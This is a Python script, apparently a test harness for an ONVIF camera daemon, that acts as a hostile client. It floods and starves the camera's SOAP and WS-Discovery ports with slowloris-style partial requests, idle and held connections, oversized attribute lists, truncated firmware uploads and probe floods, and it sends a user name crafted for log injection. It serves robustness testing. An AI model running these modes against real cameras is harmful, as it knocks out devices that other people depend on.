"""A hostile client of onvifd's SOAP port, run in the client namespace:
    onvif_attacker.py MODE CAMERA SOURCE ARG
MODE attrs: one request whose Body element carries ARG attributes, sent as fast as the camera
takes it; bad: ARG bad requests (bad XML, unknown operation, wrong login) spread over the SOURCE
addresses, one after the other on a kept connection of each; trickle: one request sent one byte every ARG seconds; hold: ARG connections opened
(spread over the SOURCE addresses) and left idle; half: ARG connections from each SOURCE that send half a request header and
are opened again when the camera closes them; idle: ARG connections from each SOURCE that send nothing,
opened again when closed; crlf: the same sending a blank line every half second; slow: from each SOURCE one authenticated
GetProfiles (ATTACK_USER, ATTACK_PASSWORD) sent over ARG seconds, again and again. SOURCE may
be a comma-separated list of addresses; bodies: from each SOURCE N connections (ARG
"N:DECLARED:SENT:TYPE", TYPE soap, mime, upload: a firmware upgrade, login-upload: one with a login,
bad-login-upload: one with a wrong password) that declare a GetSystemDateAndTime body of DECLARED
bytes, send SENT bytes of it and hold, opened again when the camera closes them; probes: ARG WS-Discovery Probes sent to the camera's
UDP port 3702 over 5 s, spread over the SOURCE addresses, the answers counted; pace: from each SOURCE ARG Probes with MessageIDs of their
own, the first of them sent three times, each answer's delay and count per MessageID. Prints "ready" once the attack is under way, then,
when it has ended (attrs, trickle) or when standard input closes (hold, half, slow), one JSON
line with what the camera did."""
import base64
import datetime
import hashlib
import json
import os
import select
import socket
import sys
import threading
import time

mode, camera, source, arg = sys.argv[1], sys.argv[2], sys.argv[3], sys.argv[4]
PORT = 81


SOURCES = source.split(",")


def connect(src=None):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.bind((src or SOURCES[0], 0))
    s.connect((camera, PORT))
    return s


def request(body):
    return ("POST /onvif/device_service HTTP/1.1\r\nHost: %s\r\nContent-Type: application/soap+xml\r\n"
            "Content-Length: %d\r\n\r\n" % (camera, len(body))).encode() + body


def envelope(body_attrs):
    return ('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope">'
            '<s:Body%s><tds:GetSystemDateAndTime xmlns:tds="http://www.onvif.org/ver10/device/wsdl"/>'
            '</s:Body></s:Envelope>' % body_attrs).encode()


def read_reply(s, timeout):
    s.settimeout(timeout)
    data = b""
    try:
        while True:
            chunk = s.recv(65536)
            if not chunk:
                break
            data += chunk
    except OSError:
        pass
    return data.split(b"\r\n", 1)[0].decode(errors="replace")


def closed_by_peer(s):
    """Whether the camera closed the connection (after an answer such as 503, or none)."""
    r, _, _ = select.select([s], [], [], 0)
    if not r:
        return False
    try:
        data = s.recv(65536)
        while data:
            r, _, _ = select.select([s], [], [], 1.0)
            if not r:
                return False
            data = s.recv(65536)
        return True
    except OSError:
        return True


def first_line(s, timeout):
    """The first line the camera sent on the connection, or ""."""
    s.settimeout(timeout)
    try:
        return s.recv(65536).split(b"\r\n", 1)[0].decode(errors="replace")
    except OSError:
        return ""


def security_header(password=None):
    """A fresh UsernameToken of ATTACK_USER and ATTACK_PASSWORD (or the password given)."""
    user = os.environ.get("ATTACK_USER", "admin")
    password = os.environ.get("ATTACK_PASSWORD", "") if password is None else password
    nonce = os.urandom(16)
    created = datetime.datetime.now(datetime.timezone.utc).strftime("%Y-%m-%dT%H:%M:%SZ")
    digest = base64.b64encode(hashlib.sha1(nonce + created.encode() + password.encode()).digest()).decode()
    wsse = "http://docs.oasis-open.org/wss/2004/01/oasis-200401-wss-wssecurity-secext-1.0.xsd"
    wsu = "http://docs.oasis-open.org/wss/2004/01/oasis-200401-wss-wssecurity-utility-1.0.xsd"
    return ('<wsse:Security xmlns:wsse="%s" xmlns:wsu="%s"><wsse:UsernameToken><wsse:Username>%s'
            '</wsse:Username><wsse:Password Type="http://docs.oasis-open.org/wss/2004/01/oasis-200401-'
            'wss-username-token-profile-1.0#PasswordDigest">%s</wsse:Password><wsse:Nonce>%s</wsse:Nonce>'
            '<wsu:Created>%s</wsu:Created></wsse:UsernameToken></wsse:Security>'
            % (wsse, wsu, user, digest, base64.b64encode(nonce).decode(), created))


def profiles_request():
    header = security_header()
    return request(('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope">'
                    '<s:Header>%s</s:Header><s:Body><trt:GetProfiles xmlns:trt="http://www.onvif.org/ver10/'
                    'media/wsdl"/></s:Body></s:Envelope>' % header).encode())


start = time.monotonic()
if mode == "bad":
    # ARG bad requests on kept connections: XML that does not parse, an operation no service
    # has, and a login with a wrong password under a user name with a line end and bytes
    # outside ASCII in it.
    import http.client
    user = "evil&#10;[fake] line \u00ff\u2028"
    wrong = security_header("wrong").replace(">admin<", ">%s<" % user)
    kinds = [b'<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope"><s:Body><<<',
             envelope("").replace(b"GetSystemDateAndTime", b"NoSuchOperation\xc3\xbf"),
             ('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope"><s:Header>%s'
              '</s:Header><s:Body><trt:GetProfiles xmlns:trt="http://www.onvif.org/ver10/media/wsdl"/></s:Body>'
              '</s:Envelope>' % wrong).encode()]
    statuses = {}
    lock = threading.Lock()

    def bad(src, count):
        conn = None
        for i in range(count):
            for _ in range(2):
                try:
                    if conn is None:
                        conn = http.client.HTTPConnection(camera, PORT, timeout=30, source_address=(src, 0))
                    conn.request("POST", "/onvif/device_service", kinds[i % 3],
                                 {"Content-Type": "application/soap+xml"})
                    resp = conn.getresponse()
                    resp.read()
                    with lock:
                        statuses[str(resp.status)] = statuses.get(str(resp.status), 0) + 1
                    if resp.getheader("Connection", "").lower() == "close":
                        conn.close()
                        conn = None
                    break
                except (OSError, http.client.HTTPException):
                    if conn:
                        conn.close()
                    conn = None

    # Spread over the SOURCE addresses, one kept connection each.
    threads = [threading.Thread(target=bad, args=(src, int(arg) // len(SOURCES) + (n < int(arg) % len(SOURCES))))
               for n, src in enumerate(SOURCES)]
    print("ready", flush=True)
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    print(json.dumps({"statuses": statuses, "seconds": time.monotonic() - start}), flush=True)
elif mode == "attrs":
    data = request(envelope("".join(' a%x=""' % i for i in range(int(arg)))))
    s = connect()
    print("ready", flush=True)
    sent = 0
    try:
        while sent < len(data):
            sent += s.send(data[sent:sent + 65536])
    except OSError:
        pass
    status = read_reply(s, 60)
    print(json.dumps({"status": status, "sent": sent, "size": len(data),
                      "seconds": time.monotonic() - start}), flush=True)
elif mode == "trickle":
    data = request(envelope(""))
    s = connect()
    print("ready", flush=True)
    sent, closed = 0, False
    while sent < len(data) and time.monotonic() - start < 120:
        if closed_by_peer(s):
            closed = True
            break
        try:
            s.send(data[sent:sent + 1])
        except OSError:
            closed = True
            break
        sent += 1
        time.sleep(float(arg))
    print(json.dumps({"closed": closed, "sent": sent, "seconds": time.monotonic() - start}), flush=True)
elif mode == "hold":
    conns = []
    for i in range(int(arg)):  # spread over the SOURCE addresses
        try:
            conns.append(connect(SOURCES[i % len(SOURCES)]))
        except OSError:
            pass
    time.sleep(1.5)
    held, answers = 0, []
    for s in conns:
        r, _, _ = select.select([s], [], [], 0)
        if not r:
            held += 1
            continue
        data, closed = b"", False
        s.settimeout(1.0)
        try:
            while True:
                chunk = s.recv(65536)
                if not chunk:
                    closed = True
                    break
                data += chunk
        except OSError as e:
            closed = not isinstance(e, socket.timeout)
        if data:
            answers.append(data.decode(errors="replace"))
        held += 0 if closed else 1
    print("ready", flush=True)
    sys.stdin.read()
    print(json.dumps({"opened": len(conns), "held": held, "answers": answers}), flush=True)
elif mode == "probes":
    total = int(arg)
    socks = []
    for src in SOURCES:
        u = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        u.bind((src, 0))
        u.setblocking(False)
        socks.append(u)
    answers, answer_bytes, largest = 0, 0, 0

    def drain():
        global answers, answer_bytes, largest
        for u in socks:
            while True:
                try:
                    data = u.recv(65536)
                except OSError:
                    break
                answers += 1
                answer_bytes += len(data)
                largest = max(largest, len(data))

    print("ready", flush=True)
    for i in range(total):
        probe = ('<?xml version="1.0" encoding="UTF-8"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope" '
                 'xmlns:a="http://schemas.xmlsoap.org/ws/2004/08/addressing" '
                 'xmlns:d="http://schemas.xmlsoap.org/ws/2005/04/discovery"><s:Header><a:MessageID>urn:uuid:'
                 'flood-%08d</a:MessageID><a:To>urn:schemas-xmlsoap-org:ws:2005:04:discovery</a:To><a:Action>'
                 'http://schemas.xmlsoap.org/ws/2005/04/discovery/Probe</a:Action></s:Header><s:Body><d:Probe>'
                 '<d:Types xmlns:dn="http://www.onvif.org/ver10/network/wsdl">dn:NetworkVideoTransmitter</d:Types>'
                 '</d:Probe></s:Body></s:Envelope>' % i).encode()
        try:
            socks[i % len(socks)].sendto(probe, (camera, 3702))
        except OSError:
            pass
        if i % 100 == 0:
            drain()
            ahead = start + 5.0 * i / total - time.monotonic()
            if ahead > 0:
                time.sleep(ahead)
    sent_for = time.monotonic() - start
    end = time.monotonic() + 2
    while time.monotonic() < end:
        drain()
        time.sleep(0.05)
    print(json.dumps({"sent": total, "seconds": sent_for, "answers": answers, "bytes": answer_bytes,
                      "largest": largest}), flush=True)
elif mode == "pace":
    def probe_text(mid):
        return ('<?xml version="1.0" encoding="UTF-8"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope" '
                'xmlns:a="http://schemas.xmlsoap.org/ws/2004/08/addressing" '
                'xmlns:d="http://schemas.xmlsoap.org/ws/2005/04/discovery"><s:Header><a:MessageID>%s</a:MessageID>'
                '<a:To>urn:schemas-xmlsoap-org:ws:2005:04:discovery</a:To><a:Action>'
                'http://schemas.xmlsoap.org/ws/2005/04/discovery/Probe</a:Action></s:Header><s:Body><d:Probe>'
                '<d:Types xmlns:dn="http://www.onvif.org/ver10/network/wsdl">dn:NetworkVideoTransmitter</d:Types>'
                '</d:Probe></s:Body></s:Envelope>' % mid).encode()
    socks, sent_at = [], {}
    print("ready", flush=True)
    for n, src in enumerate(SOURCES):
        u = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        u.bind((src, 0))
        socks.append(u)
        ids = ["urn:uuid:pace-%d-%d-%d" % (os.getpid(), n, i) for i in range(int(arg))]
        for mid in ids[:1] * 3 + ids[1:]:
            sent_at.setdefault(mid, time.monotonic())
            u.sendto(probe_text(mid), (camera, 3702))
    delays, answers = {}, {}
    end = time.monotonic() + 3
    while time.monotonic() < end:
        r, _, _ = select.select(socks, [], [], 0.1)
        for u in r:
            data = u.recv(65536).decode(errors="replace")
            for mid in sent_at:
                if ">%s<" % mid in data:
                    answers[mid] = answers.get(mid, 0) + 1
                    delays.setdefault(mid, time.monotonic() - sent_at[mid])
    print(json.dumps({"sent": len(sent_at), "delays": delays, "answers": answers}), flush=True)
elif mode == "pulls":
    # From each SOURCE ARG kept connections, each with a pull point of its own that it pulls
    # again and again (authenticated), until standard input closes.
    import http.client
    import re
    stop = threading.Event()
    statuses, lock = {}, threading.Lock()
    tev, wsa5 = "http://www.onvif.org/ver10/events/wsdl", "http://www.w3.org/2005/08/addressing"

    def call(conn, path, body, header):
        data = ('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope"><s:Header>%s%s'
                '</s:Header><s:Body>%s</s:Body></s:Envelope>' % (security_header(), header, body)).encode()
        conn.request("POST", path, data, {"Content-Type": "application/soap+xml"})
        resp = conn.getresponse()
        return resp.status, resp.read().decode(errors="replace")

    def puller(src):
        conn = http.client.HTTPConnection(camera, PORT, timeout=30, source_address=(src, 0))
        action = '<wsa5:Action xmlns:wsa5="%s">%s/EventPortType/CreatePullPointSubscriptionRequest</wsa5:Action>' % (
            wsa5, tev)
        status, text = call(conn, "/onvif/device_service", '<tev:CreatePullPointSubscription xmlns:tev="%s">'
                            '<tev:InitialTerminationTime>PT600S</tev:InitialTerminationTime>'
                            '</tev:CreatePullPointSubscription>' % tev, action)
        address = re.search(r"<[\w-]+:Address>([^<]+)</[\w-]+:Address>", text).group(1)
        path = "/" + address.split("/", 3)[3]
        hdr = ('<wsa5:Action xmlns:wsa5="%s">%s/PullPointSubscription/PullMessagesRequest</wsa5:Action>'
               '<wsa5:To xmlns:wsa5="%s">%s</wsa5:To>' % (wsa5, tev, wsa5, address))
        while not stop.is_set():
            try:
                status, _ = call(conn, path, '<tev:PullMessages xmlns:tev="%s"><tev:Timeout>PT60S</tev:Timeout>'
                                 '<tev:MessageLimit>10</tev:MessageLimit></tev:PullMessages>' % tev, hdr)
            except (OSError, http.client.HTTPException):
                conn.close()
                conn = http.client.HTTPConnection(camera, PORT, timeout=30, source_address=(src, 0))
                status = 0
            with lock:
                statuses[str(status)] = statuses.get(str(status), 0) + 1

    threads = [threading.Thread(target=puller, args=(src,), daemon=True) for src in SOURCES for _ in range(int(arg))]
    for t in threads:
        t.start()
    while sum(statuses.values()) < len(threads) and time.monotonic() - start < 20:
        time.sleep(0.05)  # every puller has had a pull answered: all of them are pulling
    print("ready", flush=True)
    sys.stdin.read()
    stop.set()
    for t in threads:
        t.join(5)
    with lock:
        print(json.dumps({"statuses": statuses}), flush=True)
elif mode in ("half", "slow", "bodies", "idle", "crlf"):
    stop = threading.Event()
    counts = {"opened": 0, "closed": 0, "answered": 0, "statuses": {}, "slowest": 0.0}
    lock = threading.Lock()

    def count(key, status=None):
        with lock:
            counts[key] += 1
            if status:
                counts["statuses"][status] = counts["statuses"].get(status, 0) + 1

    def opened(src):
        # A connection counted as opened, or None after a short pause when the camera refused it.
        try:
            s = connect(src)
        except OSError:
            time.sleep(0.05)
            return None
        count("opened")
        return s

    def send_and_hold(src, make):
        # Part of a request (made anew for each connection), then nothing: opened again as soon
        # as the camera lets it go.
        while not stop.is_set():
            s = opened(src)
            if s is None:
                continue
            try:
                s.sendall(make())
                sent = time.monotonic()
                while not stop.is_set():
                    r, _, _ = select.select([s], [], [], 0.2)
                    if r:
                        line = first_line(s, 1)
                        with lock:  # the longest a sent request waited for its answer
                            counts["slowest"] = max(counts["slowest"], time.monotonic() - sent)
                        count("closed", line.split(" ", 2)[1] if line.count(" ") else None)
                        break
            except OSError:
                count("closed")
            s.close()

    def half(src):
        send_and_hold(src, lambda: b"POST /onvif/device_service HTTP/1.1\r\nHost: camera\r\nContent-Le")

    def bodies(src):
        # A header and most of a body.
        n, declared, sent, kind = arg.split(":")
        ctype = ("application/soap+xml" if kind == "soap"
                 else "multipart/related; boundary=\"b\"; type=\"application/xop+xml\"")
        head = ("POST /onvif/device_service HTTP/1.1\r\nHost: %s\r\nContent-Type: %s\r\nContent-Length: %s\r\n\r\n"
                % (camera, ctype, declared)).encode()
        def make():
            part = envelope("")
            if kind in ("upload", "login-upload", "bad-login-upload"):  # a firmware upgrade's MIME message
                part = (b"--b\r\nContent-Type: application/xop+xml\r\n\r\n" + part.replace(
                    b'<tds:GetSystemDateAndTime xmlns:tds="http://www.onvif.org/ver10/device/wsdl"/>',
                    b'<tds:UpgradeSystemFirmware xmlns:tds="http://www.onvif.org/ver10/device/wsdl"><tds:Firmware>'
                    b'<xop:Include xmlns:xop="http://www.w3.org/2004/08/xop/include" href="cid:fw"/></tds:Firmware>'
                    b'</tds:UpgradeSystemFirmware>') + b"\r\n--b\r\nContent-ID: <fw>\r\n\r\n")
                if kind in ("login-upload", "bad-login-upload"):
                    login = security_header("wrong" if kind == "bad-login-upload" else None)
                    part = part.replace(b"<s:Body>", b"<s:Header>%s</s:Header><s:Body>" % login.encode())
            else:
                part = part[:part.index(b"</s:Body>")] + b"<!-- "
            return head + part.ljust(int(sent), b"x")[:int(sent)]
        send_and_hold(src, make)

    def slow(src):
        # A legal request, a byte at a time over ARG seconds; the answer read, then the next.
        while not stop.is_set():
            data = profiles_request()
            s = opened(src)
            if s is None:
                continue
            pause = float(arg) / len(data)
            try:
                for i in range(0, len(data), 16):
                    if stop.is_set():
                        break
                    s.sendall(data[i:i + 16])
                    time.sleep(pause * 16)
                else:
                    line = first_line(s, 10)
                    count("answered", line.split(" ", 2)[1] if line.count(" ") else None)
            except OSError:
                count("closed")
            s.close()

    def idle(src):
        send_and_hold(src, lambda: b"")

    def crlf(src):
        # Blank lines, one every half second: bytes, but never a request.
        while not stop.is_set():
            s = opened(src)
            if s is None:
                continue
            try:
                while not stop.is_set():
                    s.sendall(b"\r\n")
                    r, _, _ = select.select([s], [], [], 0.5)
                    if r:
                        line = first_line(s, 1)
                        count("closed", line.split(" ", 2)[1] if line.count(" ") else None)
                        break
            except OSError:
                count("closed")
            s.close()

    per = int(arg) if mode in ("half", "idle", "crlf") else int(arg.split(":")[0]) if mode == "bodies" else 1
    target = {"half": half, "slow": slow, "bodies": bodies, "idle": idle, "crlf": crlf}[mode]
    threads = [threading.Thread(target=target, args=(src,), daemon=True)
               for src in SOURCES for _ in range(per)]
    for t in threads:
        t.start()
    time.sleep(1.0)
    print("ready", flush=True)
    sys.stdin.read()
    stop.set()
    with lock:
        print(json.dumps(counts), flush=True)
